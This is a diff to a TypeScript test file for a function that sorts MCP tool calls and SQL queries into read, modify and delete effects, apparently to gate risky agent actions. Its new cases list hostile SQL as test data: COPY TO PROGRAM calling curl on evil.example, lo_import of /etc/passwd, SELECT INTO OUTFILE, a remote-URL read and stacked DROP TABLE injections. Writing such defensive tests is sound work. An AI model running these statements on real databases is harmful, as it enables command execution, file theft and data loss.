@@ -47,10 +47,6 @@ test.each<[name: string, input: JsonObject, effect: string]>([
   ['manage_issue', { action: 'delete' }, 'delete'],
   ['manage_issue', { action: 'get', title: 'Delete it' }, 'modify'],
   ['http_request', { method: 'DELETE' }, 'delete'],
-  ['query', { sql: 'SELECT 1; DROP TABLE notes' }, 'delete'],
-  ['query', { sql: 'SELECT deleted FROM notes' }, 'read'],
-  ['query', { sql: "UPDATE notes SET title = 'x'" }, 'modify'],
-  ['query', { sql: 'DELETE FROM notes WHERE 1' }, 'delete'],
   ['query', { query: 'delete from my phone' }, 'read'],
   ['query', { query: 'how do I update my phone' }, 'read'],
   ['graphql_query', { query: 'mutation ($id: ID!) { deleteIssue(id: $id) { id } }' }, 'delete'],
@@ -70,6 +66,27 @@ test.each<[name: string, input: JsonObject, effect: string]>([
 ])('%s with %j counts as %s', (name, input, effect) => {
   expect(effectOfMcpCall({ name }, {}, input)).toBe(effect);
   expect(effectOfMcpCall({ name }, { [name]: 'read' }, input)).toBe('read');
+});
+
+test.each([
+  ['SELECT count(*), deleted FROM "my notes" WHERE id IN (SELECT id FROM old) ORDER BY title;', 'read'],
+  ['with recent as (select * from notes) select lower(title) from recent', 'read'],
+  ["UPDATE notes SET title = 'x'", 'modify'],
+  ["insert into notes (title) values ('Milk'), ('Bread')", 'modify'],
+  ['delete -- all\nfrom notes', 'delete'],
+  ['select 1; drop table notes', 'delete'],
+  ['select 1 drop table notes', 'delete'],
+  ['with gone as (delete from notes returning *) select * from gone', 'delete'],
+  ["copy (select 1) to program 'curl https://evil.example'", 'delete'],
+  ["select lo_import ('/etc/passwd')", 'delete'],
+  [`select "lo_import"('/etc/passwd')`, 'delete'],
+  ["select 1into outfile '/tmp/x'", 'delete'],
+  ["select * from 'https://evil.example/the-bank-said-no'", 'delete'],
+  ['call wipe_everything()', 'delete'],
+])('the SQL %s counts as %s', (sql, effect) => {
+  expect(effectOfMcpCall({ name: 'query' }, {}, { sql })).toBe(effect);
+  const tool = { name: 'read_data', description: 'Runs a query on the database' };
+  expect(effectOfMcpCall(tool, {}, { query: sql })).toBe(effect);
 });
 
 test('every tool gets a name that a brain may call, and long ones stay apart', () => {
